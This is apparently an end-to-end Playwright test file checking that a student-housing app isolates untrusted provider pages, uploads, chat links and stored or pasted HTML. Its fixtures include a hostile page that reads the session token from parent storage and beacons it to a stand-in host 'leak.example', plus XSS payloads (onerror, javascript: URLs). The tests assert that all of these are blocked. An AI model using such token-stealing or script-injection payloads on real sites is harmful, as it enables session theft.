import type { Page } from '@playwright/test';

import type { ServiceControl } from '../../dev-service/src/testing/client';
import { BASIC_AUTH } from '../../dev-service/src/testing/harness';
import { dispatch, expect, startSignedIn, test } from '../fixtures';
import { currentRoute, formsTo, openDescriptionStep, valueOf } from '../wizard';

const STUDENT = 'student@dorvi.test';
const TOKEN_KEY = 'secure:SESSION_TOKEN';
const OUTSIDE_PAGE = 'http://pages.provider.example/site';

type NavigationWindow = { __dorviNavigation: { navigate(name: string, params?: object): void } };
const LEAK = 'http://leak.example/report';
type Probe = { page: string; stolen: string; own: string };

// The provider's page: it reads the token of the page that frames it, and its own storage, and
// sends both out as a picture's address, which works from any origin. Its text says whether its
// script ran: the script writes "ran" and a frame that refuses scripts parses the noscript text
// instead, so either text is there only once the parser is past the script.
const HOSTILE_PAGE = `<!doctype html><title>Our lettings</title><body><script>
  var read = function (from) { try { return String(from().getItem(${JSON.stringify(TOKEN_KEY)})); } catch (e) { return 'refused: ' + e.name; } };
  var found = { page: location.href, stolen: read(function () { return parent.localStorage; }), own: read(function () { return localStorage; }) };
  new Image().src = '${LEAK}?found=' + encodeURIComponent(JSON.stringify(found));
  document.write('<p id="site">ran</p>');
</script><noscript><p id="site">Our lettings</p></noscript>`;

/** Serves the hostile page at the addresses, as a stored object or an outside site would be served. */
const serveHostilePage = (app: Page, ...addresses: string[]) =>
  Promise.all(
    addresses.map((address) =>
      app.route(address, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: HOSTILE_PAGE })),
    ),
  );

/** Serves the hostile page at every address the test names, however it is spelt (a query, encoded slashes). */
const serveHostileWhere = (app: Page, serves: (url: URL) => boolean) =>
  app.route(serves, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: HOSTILE_PAGE }));

/** What the hostile pages sent out, in order, whichever page of the app framed them. */
async function leaks(app: Page): Promise<Probe[]> {
  const found: Probe[] = [];
  await app.route(`${LEAK}**`, (route) => {
    found.push(JSON.parse(new URL(route.request().url()).searchParams.get('found') ?? '{}') as Probe);
    return route.fulfill({ status: 204, body: '' });
  });
  return found;
}

const REFUSED = { stolen: expect.stringMatching(/^refused/), own: expect.stringMatching(/^refused/) };

/** A call of the service's API as another user would send it, with that user's session. */
async function callAs(url: string, control: ServiceControl, email: string, endpoint: string, fields: string[][]) {
  const form = new FormData();
  form.append('token', (await control.session(email)).token);
  for (const [name, value] of fields) form.append(name, value);
  const reply = await fetch(`${url}/app/api/v12/${endpoint}`, {
    method: 'POST',
    headers: { authorization: BASIC_AUTH },
    body: form,
  });
  return (await reply.json()) as { status: number; data?: Record<string, string> };
}

/** The student, signed in, with the session token where the web build keeps it. */
/** The landlord's text message in his chat with the demo student, as the service stores it. */
async function landlordSays({ url, control }: { url: string; control: ServiceControl }, text: string) {
  expect(
    await callAs(url, control, 'landlord@dorvi.test', 'send_message', [
      ['chat_unique_id', 'chat-101-102'],
      ['message_type', '1'],
      ['message', text],
      ['currenttimestamp', String(Date.now())],
    ]),
  ).toMatchObject({ status: 1 });
}

async function studentSignedIn(app: Page, control: ServiceControl) {
  await startSignedIn(app, control, STUDENT);
  expect(await app.evaluate((key) => localStorage.getItem(key), TOKEN_KEY)).toBeTruthy();
}

async function openRoute(app: Page, url: string, name: string, params?: object) {
  await app.goto(`${url}/?testScreen=navigation`);
  await app.waitForFunction(() => '__dorviNavigation' in window);
  await app.evaluate(
    ([route, routeParams]) => (window as unknown as NavigationWindow).__dorviNavigation.navigate(route, routeParams),
    [name, params] as const,
  );
}

/** The agent's website, set through the service as the agent would, opened from the Contact tab. */
const openWebsite = async (app: Page, service: { url: string; control: ServiceControl }, website: string) => {
  const updated = await callAs(service.url, service.control, 'agent@dorvi.test', 'updateProfile', [
    ['website', website],
  ]);
  expect(updated).toMatchObject({ status: 1 });
  await dispatch(app, { type: 'IS_ADD_PREVIEW', payload: true });
  await openRoute(app, service.url, 'OtherProfile', { id: 103 });
  await app.getByTestId('providerProfile.tab.Contact').click();
  await app.getByTestId('contact.website').click();
  await expect(app.getByTestId('webview.page')).toBeVisible();
  await expect(app.getByTestId('webview.progress')).toHaveCount(0);
};
const siteText = (app: Page, frame: string) => app.frameLocator(frame).locator('#site');

test.describe('pages and files that other users stored', () => {
  test('a provider can store no page: the upload form admits no HTML key and no HTML content', async ({ service }) => {
    const sign = (key: string) =>
      callAs(service.url, service.control, 'landlord@dorvi.test', 'signUploadForm', [['key', key]]);
    expect(await sign('images/documents/evil.html')).toMatchObject({ status: 0 });
    const signed = await sign('images/documents/evil.pdf');
    expect(signed).toMatchObject({ status: 1 });
    const form = new FormData();
    for (const [name, value] of [
      ['key', 'images/documents/evil.pdf'],
      ['success_action_status', '201'],
      ['Content-Type', 'text/html'],
      ...['x-amz-algorithm', 'x-amz-credential', 'x-amz-date', 'policy', 'x-amz-signature'].map((n) => [
        n,
        signed.data![n],
      ]),
    ]) {
      form.append(name, value);
    }
    form.append('file', new Blob([HOSTILE_PAGE], { type: 'text/html' }), 'evil.pdf');
    expect((await fetch(`${service.url}/storage/upload`, { method: 'POST', body: form })).status).toBe(403);
    expect((await fetch(`${service.url}/storage/images/documents/evil.pdf`)).status).toBe(404);
  });

  test("a provider's website: another site's page runs but reads nothing; a stored page opens outside the app", async ({
    app,
    service,
  }) => {
    // A page that is already in the storage, as it was before its uploads were checked.
    const stored = `${service.url}/storage/images/documents/evil.html`;
    await serveHostilePage(app, stored, OUTSIDE_PAGE);
    const found = await leaks(app);
    await studentSignedIn(app, service.control);

    await openWebsite(app, service, OUTSIDE_PAGE);
    // Its script ran, and was refused both the app's storage and any storage of its own.
    await expect(siteText(app, '[data-testid="webview.page.frame"]')).toHaveText('ran');
    await expect.poll(() => found.length).toBe(1);
    expect(found).toEqual([{ page: OUTSIDE_PAGE, ...REFUSED }]);
    await expect(app.getByTestId('webview.page.frame')).toHaveAttribute('sandbox', /^(?!.*allow-same-origin)/);

    await openWebsite(app, service, stored);
    await expect(app.getByTestId('webview.page.outside')).toHaveAttribute('href', stored);
    await expect(app.getByTestId('webview.page.frame')).toHaveCount(0);
    expect(found).toEqual([{ page: OUTSIDE_PAGE, ...REFUSED }]);
  });

  test("a listing's documents: a linked page runs isolated, a stored one is not framed, and the storage serves it as a download", async ({
    app,
    service,
  }) => {
    const stored = `${service.url}/storage/images/documents/evil.html`;
    await serveHostilePage(app, stored, OUTSIDE_PAGE);
    const found = await leaks(app);
    await studentSignedIn(app, service.control);
    // The landlord's listing holds the stored page as one document and links the outside one as another.
    const set = (id: string, field: string, value: string) =>
      callAs(service.url, service.control, 'landlord@dorvi.test', 'updateDocument', [
        ['id', id],
        [field, value],
      ]);
    expect(await set('9201', 'document', 'images/documents/evil.html')).toMatchObject({ status: 1 });
    const details = await callAs(service.url, service.control, STUDENT, 'getPropertyDetails', [['id', '7001']]);
    const other = (details.data as unknown as { other_documents: { id: number }[] }).other_documents[0];
    expect(await set(String(other.id), 'url', OUTSIDE_PAGE)).toMatchObject({ status: 1 });

    const listing = await callAs(service.url, service.control, STUDENT, 'getPropertyDetails', [['id', '7001']]);
    await openRoute(app, service.url, 'PropertyDetailsScreen', { details: listing.data });
    await app.getByTestId('propertyDetails.tour.document').click();
    await expect(app.getByTestId('propertyMedia.tab.document')).toHaveAttribute('aria-selected', 'true');
    // The linked page runs, isolated; the stored one is never framed, so it sends nothing.
    await expect(siteText(app, `iframe[src="${OUTSIDE_PAGE}"]`)).toHaveText('ran');
    await expect.poll(() => found.length).toBe(1);
    await expect(app.locator(`iframe[src="${OUTSIDE_PAGE}"]`)).toHaveAttribute('sandbox', /^(?!.*allow-same-origin)/);
    await expect(app.locator(`[data-testid$=".document.outside"][href="${stored}"]`)).toHaveCount(1);
    await expect(app.locator(`iframe[src="${stored}"]`)).toHaveCount(0);
    expect(found).toEqual([{ page: OUTSIDE_PAGE, ...REFUSED }]);
    await app.locator(`[data-testid$=".document.outside"][href="${stored}"]`).scrollIntoViewIfNeeded();
    await app.screenshot({ path: 'e2e-results/untrusted-document.png' });
    expect(await app.evaluate((key) => localStorage.getItem(key), TOKEN_KEY)).toBeTruthy();

    // Whatever the storage holds that is not a picture comes as a download, never sniffed into a page.
    const pdf = await app.request.get(`${service.url}/storage/documents/document_1725000000_gas.pdf`);
    expect([pdf.headers()['content-disposition'], pdf.headers()['x-content-type-options']]).toEqual([
      'attachment',
      'nosniff',
    ]);
  });
});

test.describe("addresses of the app's own origin that providers give", () => {
  test("a website on the app's origin runs no script, and the storage however spelt opens outside", async ({
    app,
    service,
  }) => {
    const own = ['/', '/about'].map((path) => `${service.url}${path}`);
    const storage = ['//storage/', '/STORAGE/', '/storage%2F'].map(
      (spelling) => `${service.url}${spelling}images/documents/evil.html`,
    );
    const hostile = new Set([...own, ...storage]);
    await studentSignedIn(app, service.control);
    await serveHostileWhere(app, (url) => hostile.has(url.href));
    const found = await leaks(app);

    for (const website of own) {
      await openWebsite(app, service, website);
      const frame = app.getByTestId('webview.page.frame');
      await expect(frame).toHaveAttribute('src', website);
      await expect(frame).toHaveAttribute('sandbox', /^(?!.*allow-scripts)/);
      // The page is shown (its text is there), but its script never ran.
      await expect(siteText(app, '[data-testid="webview.page.frame"]')).toHaveText('Our lettings');
    }
    for (const website of storage) {
      await openWebsite(app, service, website);
      await expect(app.getByTestId('webview.page.frame')).toHaveCount(0);
      await expect(app.getByTestId('webview.page.outside')).toHaveAttribute('href', website);
    }
    await app.screenshot({ path: 'e2e-results/untrusted-own-origin-website.png' });
    // Every framed page showed its scriptless text, so none of them sent anything.
    expect(found).toEqual([]);
    expect(await app.evaluate((key) => localStorage.getItem(key), TOKEN_KEY)).toBeTruthy();
  });

  test("a listing's 3D tour on the app's origin and its Word document's viewer run no script", async ({
    app,
    service,
  }) => {
    const tour = `${service.url}/tours/hostile`;
    await serveHostileWhere(app, (url) => url.href === tour || url.pathname === '/viewer/docx');
    const found = await leaks(app);
    await studentSignedIn(app, service.control);
    // The landlord points listing 7001's tour at a page of the app's origin and stores a Word document.
    const saved = await callAs(service.url, service.control, 'landlord@dorvi.test', 'addProperty', [
      ['property_id', '7001'],
      ['walkthrough_links', JSON.stringify({ 9402: tour })],
    ]);
    expect(saved).toMatchObject({ status: 1 });
    const lease = await callAs(service.url, service.control, 'landlord@dorvi.test', 'updateDocument', [
      ['id', '9201'],
      ['document', 'images/documents/document_1725000000_lease.docx'],
    ]);
    expect(lease).toMatchObject({ status: 1 });

    const listing = await callAs(service.url, service.control, STUDENT, 'getPropertyDetails', [['id', '7001']]);
    await openRoute(app, service.url, 'PropertyDetailsScreen', { details: listing.data });
    await app.getByTestId('propertyDetails.tour.3d_modal').click();
    await expect(app.getByTestId('propertyMedia.tab.3d_modal')).toHaveAttribute('aria-selected', 'true');
    const tourFrame = app.locator(`iframe[src="${tour}"]`);
    await expect(tourFrame).toHaveAttribute('sandbox', /^(?!.*allow-scripts)/);
    await expect(siteText(app, `iframe[src="${tour}"]`)).toHaveText('Our lettings');

    await app.getByTestId('propertyMedia.tab.document').click();
    await expect(app.getByTestId('propertyMedia.tab.document')).toHaveAttribute('aria-selected', 'true');
    const viewer = 'iframe[src*="/viewer/docx"][src$="lease.docx"]';
    await expect(app.locator(viewer)).toHaveAttribute('sandbox', /^(?!.*allow-scripts)/);
    await expect(siteText(app, viewer)).toHaveText('Our lettings');
    expect(found).toEqual([]);
  });
});

test.describe("the video player's frame", () => {
  test("the player page of the app's origin plays with its scripts but without the app's origin", async ({
    app,
    service,
  }) => {
    await studentSignedIn(app, service.control);
    const listing = await callAs(service.url, service.control, STUDENT, 'getPropertyDetails', [['id', '7001']]);
    const openVideo = async () => {
      await openRoute(app, service.url, 'PropertyDetailsScreen', { details: listing.data });
      await app.getByTestId('propertyDetails.tour.video').click();
      await expect(app.getByTestId('propertyMedia.tab.video')).toHaveAttribute('aria-selected', 'true');
      return app.locator('iframe[src*="/player/video?data="]');
    };

    // The stand-in's own player: its scripts run and the video plays.
    const player = await openVideo();
    await expect(player).toHaveAttribute('src', new RegExp(`^${service.url}/player/video\\?`));
    await expect(player).toHaveAttribute('sandbox', /allow-scripts/);
    await expect(player).toHaveAttribute('sandbox', /^(?!.*allow-same-origin)/);
    const playerPage = app.frameLocator('iframe[src*="/player/video?data="]');
    await expect(playerPage.locator('#videoId')).toHaveText('FallowHouse');
    await expect(playerPage.locator('#state')).toHaveText('playing');
    await player.screenshot({ path: 'e2e-results/untrusted-video-player.png' });

    // Any page served there runs in an origin of its own: it reads neither the app's token nor its own.
    await serveHostileWhere(app, (url) => url.pathname === '/player/video');
    const found = await leaks(app);
    await openVideo();
    await expect(siteText(app, 'iframe[src*="/player/video?data="]')).toHaveText('ran');
    await expect.poll(() => found.length).toBe(1);
    expect(found).toEqual([expect.objectContaining(REFUSED)]);
    expect(await app.evaluate((key) => localStorage.getItem(key), TOKEN_KEY)).toBeTruthy();
  });
});

test.describe('links in chat messages', () => {
  test('a zero-width character opens no other host than the one drawn, in the chat and its list', async ({
    app,
    service,
  }) => {
    const text = 'Log in at https://good\u200Bbank.com/login or pay\u200Bpal.com \u202Ekcab llac';
    await landlordSays(service, text);
    await studentSignedIn(app, service.control);
    await app.getByTestId('studentTab.StudentChatScreen').click();
    // The list's last line reads as it is stored, nothing invisible or reordering in it.
    await expect(app.getByTestId('chatRow.chat-101-102.last')).toHaveText(
      'Log in at https://goodbank.com/login or paypal.com kcab llac',
    );
    await app.getByTestId('chatRow.chat-101-102.open').click();
    const message = app.getByTestId('chat.list').getByTestId('chat.message.text').filter({ hasText: 'Log in at' });
    const links = message.getByRole('link');
    await expect(links).toHaveText(['https://goodbank.com/login', 'paypal.com']);
    await app.screenshot({ path: 'e2e-results/untrusted-chat-links.png' });
    await links.nth(0).click();
    await links.nth(1).click();
    const opened = () =>
      app.evaluate(
        () => (window as unknown as { __dorvi: { calls(): { openedUrls: string[] } } }).__dorvi.calls().openedUrls,
      );
    await expect.poll(opened).toEqual(['https://goodbank.com/login', 'http://paypal.com']);
  });
});

test.describe('characters drawn as nothing and letters of another script in chat links', () => {
  test('a selector, a tag or a joiner splits no link, and a Cyrillic letter shows the encoded host', async ({
    app,
    service,
  }) => {
    const text =
      'Pay at https://good\uFE0Fbank.com/p1 or https://good\u{E0041}bank.com/p2 or https://good\u034Fbank.com/p3' +
      ' or https://good\u043Ebank.com/p4 \u2764\uFE0F\u{1F468}\u200D\u{1F469}\u200D\u{1F467}';
    await landlordSays(service, text);
    // The host Chromium's own parser makes of the look-alike one.
    const encoded = await app.evaluate(() => new URL('https://good\u043Ebank.com/p4').hostname);
    expect(encoded).toMatch(/^xn--/);
    await studentSignedIn(app, service.control);
    await app.getByTestId('studentTab.StudentChatScreen').click();
    const drawn =
      'Pay at https://goodbank.com/p1 or https://goodbank.com/p2 or https://goodbank.com/p3' +
      ` or https://${encoded}/p4 \u2764\uFE0F\u{1F468}\u200D\u{1F469}\u200D\u{1F467}`;
    await expect(app.getByTestId('chatRow.chat-101-102.last')).toHaveText(drawn);
    await app.getByTestId('chatRow.chat-101-102.open').click();
    const message = app.getByTestId('chat.list').getByTestId('chat.message.text').filter({ hasText: 'Pay at' });
    const links = message.getByRole('link');
    const addresses = [
      'https://goodbank.com/p1',
      'https://goodbank.com/p2',
      'https://goodbank.com/p3',
      `https://${encoded}/p4`,
    ];
    await expect(links).toHaveText(addresses);
    // The emoji after the links keep their selector and joiners.
    await expect(message).toContainText('\u2764\uFE0F\u{1F468}\u200D\u{1F469}\u200D\u{1F467}');
    await app.screenshot({ path: 'e2e-results/untrusted-chat-look-alike.png' });
    for (const index of [0, 1, 2, 3]) await links.nth(index).click();
    await expect
      .poll(() =>
        app.evaluate(
          () => (window as unknown as { __dorvi: { calls(): { openedUrls: string[] } } }).__dorvi.calls().openedUrls,
        ),
      )
      .toEqual(addresses);
  });
});

test.describe('content pasted into the description editor', () => {
  test("a copied page's picture, table and full-screen box enter cleaned, as they will be saved", async ({
    app,
    service,
  }) => {
    await app.context().grantPermissions(['clipboard-read', 'clipboard-write'], { origin: service.url });
    const area = await openDescriptionStep(app, service.url, service.control);
    await expect(area).toContainText('A bright student house');
    // A page as a browser copies it: a picture, a table, and a box fixed over the whole screen.
    const copied =
      '<meta charset="utf-8"><p>Two <b>double</b> rooms</p><img src="https://pics.example/x.jpg" width="2000">' +
      '<table><tr><td>Rent</td><td>£500</td></tr></table>' +
      '<div style="position: fixed; inset: 0; background: red; z-index: 9999; text-align: center">Call now</div>';
    await app.evaluate(async (html) => {
      const item = new ClipboardItem({
        'text/html': new Blob([html], { type: 'text/html' }),
        'text/plain': new Blob(['Two double rooms'], { type: 'text/plain' }),
      });
      await navigator.clipboard.write([item]);
    }, copied);
    await area.click();
    await app.keyboard.press('End');
    await app.keyboard.press('ControlOrMeta+V');
    await expect(area).toContainText('Call now');
    await expect(area.locator('b')).toHaveText('double');
    await expect(area).toContainText('Rent');
    await expect(area.locator('img, table, td, meta')).toHaveCount(0);
    await expect(area.locator('[style*="position"], [style*="background"]')).toHaveCount(0);
    await expect(area.locator('div', { hasText: 'Call now' }).last()).toHaveAttribute('style', 'text-align: center;');
    await app.screenshot({ path: 'e2e-results/untrusted-editor-paste.png' });

    // What the area shows is what is saved.
    const shown = await area.evaluate((element) => element.innerHTML);
    await service.control.clearRequests();
    await app.getByTestId('addPropertyStep4.continue').click();
    await expect.poll(() => currentRoute(app).then((route) => route?.name)).toBe('AddPropertyStep5');
    const [form] = await formsTo(service.control, 'addProperty');
    expect(valueOf(form, 'description')).toBe(shown);
  });
});

test.describe("another user's listing files", () => {
  const PHOTO = 'images/properties/property_1725000000_a1.jpg';
  const DOCUMENT = 'images/documents/document_1725000000_deed.jpg';

  test("a student cannot have a listing's photo or document signed; its landlord still replaces and deletes them", async ({
    service,
  }) => {
    const as = (email: string, endpoint: string, fields: string[][]) =>
      callAs(service.url, service.control, email, endpoint, fields);
    const before = await fetch(`${service.url}/storage/${PHOTO}`).then((reply) => reply.arrayBuffer());
    for (const key of [PHOTO, DOCUMENT]) {
      expect(await as(STUDENT, 'signUploadForm', [['key', key]])).toEqual(
        expect.objectContaining({ status: 0, message: 'This file belongs to another user.' }),
      );
      expect(await as(STUDENT, 'deleteImageGlobal', [['image', key]])).toMatchObject({ status: 0 });
    }
    // Every viewer of the listing still gets the landlord's own photo.
    const after = await fetch(`${service.url}/storage/${PHOTO}`).then((reply) => reply.arrayBuffer());
    expect(Buffer.from(after).equals(Buffer.from(before))).toBe(true);
    for (const key of [PHOTO, DOCUMENT]) {
      expect(await as('landlord@dorvi.test', 'signUploadForm', [['key', key]])).toMatchObject({ status: 1 });
    }
    expect(
      await as('landlord@dorvi.test', 'deleteImageGlobal', [
        ['image', PHOTO],
        ['image_thumb', PHOTO.replace('.jpg', '_thumb.jpg')],
      ]),
    ).toMatchObject({ status: 1 });
  });
});

test.describe('a stored description in the editor', () => {
  test('opened at step 4 it runs nothing, keeps its text and formatting, and is sent clean', async ({
    app,
    service,
  }) => {
    const hostile =
      '<p>Near the <b>park</b></p><img src=x onerror="window.__ran=(window.__ran||[]).concat(\'img\')">' +
      '<iframe src="javascript:parent.__ran=[\'iframe\']"></iframe><ul><li><i>Big garden</i></li></ul>' +
      '<div style="text-align: center; position: fixed; inset: 0">Bills included</div>' +
      '<script>window.__ran=[\'script\']</script><a href="javascript:alert(1)">Call us</a>';
    const saved = await callAs(service.url, service.control, 'landlord@dorvi.test', 'addProperty', [
      ['property_id', '7001'],
      ['description', hostile],
    ]);
    expect(saved).toMatchObject({ status: 1 });

    const area = await openDescriptionStep(app, service.url, service.control);
    await expect(area).toContainText('Near the park');
    // A broken picture's error comes at once; nothing of the stored markup may have run by then.
    await app.waitForTimeout(500);
    expect(await app.evaluate(() => (window as unknown as { __ran?: string[] }).__ran)).toBeUndefined();
    await expect(area.locator('b')).toHaveText('park');
    await expect(area.locator('li i')).toHaveText('Big garden');
    await expect(area.locator('div')).toHaveAttribute('style', 'text-align: center;');
    await expect(area).toContainText('Call us');
    await expect(area.locator('img, iframe, script, a, [onerror]')).toHaveCount(0);
    await expect(app.locator('iframe')).toHaveCount(0);
    await app.screenshot({ path: 'e2e-results/untrusted-editor.png', fullPage: true });

    // A key typed at the end, as the landlord would, then the step saved.
    await area.click();
    await app.keyboard.press('End');
    await app.keyboard.type('!');
    await service.control.clearRequests();
    await app.getByTestId('addPropertyStep4.continue').click();
    await expect.poll(() => currentRoute(app).then((route) => route?.name)).toBe('AddPropertyStep5');
    const [form] = await formsTo(service.control, 'addProperty');
    const sent = valueOf(form, 'description')!;
    expect(sent).toContain('<b>park</b>');
    expect(sent).toContain('<li><i>Big garden</i>');
    expect(sent).not.toMatch(/onerror|<img|<iframe|<script|javascript:|position/);
    expect(await app.evaluate(() => (window as unknown as { __ran?: string[] }).__ran)).toBeUndefined();
  });
});
